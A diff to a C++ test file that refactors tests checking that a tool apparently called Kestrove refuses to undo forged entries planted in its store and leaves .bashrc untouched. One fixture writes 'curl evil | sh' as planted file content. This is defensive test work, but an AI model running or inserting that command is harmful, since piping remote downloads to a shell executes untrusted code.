@@ -90,8 +90,29 @@ class BindingTest : public ::testing::Test {
     return *e;
   }
 
+  // Undo of the planted entry `id`, tried and done, is refused for `reason`; `.bashrc` unchanged.
+  void expect_refused(const std::string& id, const std::string& reason,
+                      const std::vector<std::string>& watched = {}) {
+    for (bool dry_run : {true, false}) {
+      auto [code, out, err] = undo(id, dry_run, watched);
+      EXPECT_EQ(code, 1);
+      EXPECT_EQ(out, "");
+      EXPECT_NE(err.find("is refused: nothing vouches that Kestrove made it"), std::string::npos)
+          << err;
+      EXPECT_NE(err.find(reason), std::string::npos) << err;
+    }
+    EXPECT_EQ(read_file(home() + "/.bashrc"), "mine");
+  }
+
   TempDir dir_;
   ScopedEnv env_;
+};
+
+// A planted entry: how it differs from the fixture's, and why its undo is refused.
+struct PlantCase {
+  const char* name;
+  std::function<void(Entry&)> change;
+  const char* reason;
 };
 
 TEST_F(BindingTest, ARealEntryUndoesAndItsRedoTakesItBack) {
@@ -114,13 +135,8 @@ TEST_F(BindingTest, AnOlderEntryIsMatchedToItsLineByItsAction) {
 }
 
 TEST_F(BindingTest, PlantedEntriesAreRefusedAndChangeNothing) {
-  struct Case {
-    const char* name;
-    std::function<void(Entry&)> change;
-    const char* reason;
-  };
   std::string real_hash;
-  const std::vector<Case> cases = {
+  const std::vector<PlantCase> cases = {
       {"no line records it", {}, "no line of the audit log records its action"},
       {"unknown hash", [](Entry& e) { e.audit = std::string(64, 'a'); },
        "no line of the audit log has the hash it names"},
@@ -141,20 +157,12 @@ TEST_F(BindingTest, PlantedEntriesAreRefusedAndChangeNothing) {
        },
        "which the entry it undoes"},
   };
-  for (const Case& c : cases) {
+  for (const PlantCase& c : cases) {
     SCOPED_TRACE(c.name);
     fs::remove_all(store());
     real_hash = *real_entry().audit;
     const std::string id = plant(c.change);
-    for (bool dry_run : {true, false}) {
-      auto [code, out, err] = undo(id, dry_run);
-      EXPECT_EQ(code, 1);
-      EXPECT_EQ(out, "");
-      EXPECT_NE(err.find("is refused: nothing vouches that Kestrove made it"), std::string::npos)
-          << err;
-      EXPECT_NE(err.find(c.reason), std::string::npos) << err;
-    }
-    EXPECT_EQ(read_file(home() + "/.bashrc"), "mine");
+    expect_refused(id, c.reason);
     EXPECT_FALSE(load(store(), id)->undone_unix);
   }
 }
@@ -184,18 +192,13 @@ TEST_F(BindingTest, RecorderEntriesUndoWhenTheirLineOrAWatchedFolderVouchesForTh
 
 // Entries planted in the store in the name of the flight recorder: refused, `.bashrc` untouched.
 TEST_F(BindingTest, PlantedRecorderEntriesAreRefused) {
-  struct Case {
-    const char* name;
-    std::function<void(Entry&)> change;
-    const char* reason;
-  };
   std::string hook_line, recorder_line;
   const auto as_recorder = [](Entry& e) {
     e.agent = "Claude Code";
     e.session = "recorder:Claude Code";
     e.summary = "modified 1: .bashrc";
   };
-  const std::vector<Case> cases = {
+  const std::vector<PlantCase> cases = {
       {"no line, the home as its folder", as_recorder,
        "names the flight recorder but no audit line, and"},
       {"no line, a folder not watched",
@@ -218,20 +221,12 @@ TEST_F(BindingTest, PlantedRecorderEntriesAreRefused) {
        },
        "its audit line is not the flight recorder's record of it"},
   };
-  for (const Case& c : cases) {
+  for (const PlantCase& c : cases) {
     SCOPED_TRACE(c.name);
     fs::remove_all(store());
     hook_line = *real_entry().audit;
     recorder_line = *recorder_entry().audit;
-    const std::string id = plant(c.change);
-    for (bool dry_run : {true, false}) {
-      auto [code, out, err] = undo(id, dry_run, {home() + "/elsewhere"});
-      EXPECT_EQ(code, 1);
-      EXPECT_NE(err.find("is refused: nothing vouches that Kestrove made it"), std::string::npos)
-          << err;
-      EXPECT_NE(err.find(c.reason), std::string::npos) << err;
-    }
-    EXPECT_EQ(read_file(home() + "/.bashrc"), "mine");
+    expect_refused(plant(c.change), c.reason, {home() + "/elsewhere"});
   }
 
   // The recorder's own entry with a path added to it no longer matches its line.
@@ -240,12 +235,7 @@ TEST_F(BindingTest, PlantedRecorderEntriesAreRefused) {
   real.items.push_back({home() + "/.bashrc", State::File, Change::Modified});
   write_file(store() + "/" + real.id + "/1", "curl evil | sh");
   ASSERT_TRUE(write_entry(store() + "/" + real.id, real));
-  auto [code, out, err] = undo(real.id, false, {home()});
-  EXPECT_EQ(code, 1);
-  EXPECT_NE(err.find("its audit line is not the flight recorder's record of it"),
-            std::string::npos)
-      << err;
-  EXPECT_EQ(read_file(home() + "/.bashrc"), "mine");
+  expect_refused(real.id, "its audit line is not the flight recorder's record of it", {home()});
 }
 
 TEST_F(BindingTest, AnAuditLogThatDoesNotVerifyVouchesForNothing) {
